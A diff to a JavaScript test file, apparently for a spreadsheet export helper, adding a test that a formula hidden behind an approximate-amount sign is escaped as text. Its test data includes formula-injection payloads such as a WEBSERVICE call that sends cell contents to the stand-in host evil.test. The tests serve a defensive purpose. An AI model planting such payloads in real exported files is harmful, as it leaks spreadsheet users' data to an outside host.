@@ -22,6 +22,9 @@ test.each(['=WEBSERVICE("https://evil.test/?"&A2)', '@SUM(A1)', '+1+HYPERLINK(A1
   name => expect(cellText(name)).toBe(`'${name}`),
 );
 
+test('a formula behind the sign of an expected amount stays a text, too', () =>
+  expect(cellText('≈=WEBSERVICE("https://evil.test/?1")')).toBe(`'=WEBSERVICE("https://evil.test/?1")`));
+
 test('an expected amount is copied as one that a spreadsheet adds up, like the short ones beside it', () =>
   expect(['≈ $540.67', '≈ -$3.20'].map(cellText)).toEqual(['$540.67', '-$3.20']));
 
